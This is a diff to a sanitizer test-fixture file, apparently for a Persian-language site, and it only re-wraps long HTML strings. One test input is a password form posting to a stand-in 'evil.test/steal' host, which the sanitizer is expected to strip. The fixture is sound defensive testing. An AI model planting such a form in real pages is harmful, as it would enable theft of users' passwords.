@@ -11,7 +11,9 @@ const EXT = 'target="_blank" rel="noopener noreferrer" data-external=""'
 export const sanitizeCases: SanitizeCase[] = [
   {
     name: 'a form with a password field loses the form and every control, keeps the text',
-    html: '<form action="https://evil.test/steal" method="post"><p>رمز عبور</p><input type="password" name="p"><select><option>۱</option></select><textarea>t</textarea><button type="submit">ورود</button></form>',
+    html:
+      '<form action="https://evil.test/steal" method="post"><p>رمز عبور</p><input type="password" name="p"><select><option>۱</option></select>' +
+      '<textarea>t</textarea><button type="submit">ورود</button></form>',
     out: '<p>رمز عبور</p>۱tورود',
   },
   {
@@ -71,8 +73,12 @@ export const sanitizeCases: SanitizeCase[] = [
   },
   {
     name: 'editor markup stays as written',
-    html: '<h2>اطلاعیه</h2><p>کلاس <strong>شنبه</strong> <em>ساعت ۱۰</em> برگزار می‌شود.</p><ul><li>یک</li></ul><table><tbody><tr><td>۱</td></tr></tbody></table>',
-    out: '<h2>اطلاعیه</h2><p>کلاس <strong>شنبه</strong> <em>ساعت ۱۰</em> برگزار می‌شود.</p><ul><li>یک</li></ul><table><tbody><tr><td>۱</td></tr></tbody></table>',
+    html:
+      '<h2>اطلاعیه</h2><p>کلاس <strong>شنبه</strong> <em>ساعت ۱۰</em> برگزار می‌شود.</p><ul><li>یک</li></ul><table><tbody><tr><td>۱</td></tr></tbody>' +
+      '</table>',
+    out:
+      '<h2>اطلاعیه</h2><p>کلاس <strong>شنبه</strong> <em>ساعت ۱۰</em> برگزار می‌شود.</p><ul><li>یک</li></ul><table><tbody><tr><td>۱</td></tr></tbody>' +
+      '</table>',
   },
 ]
 
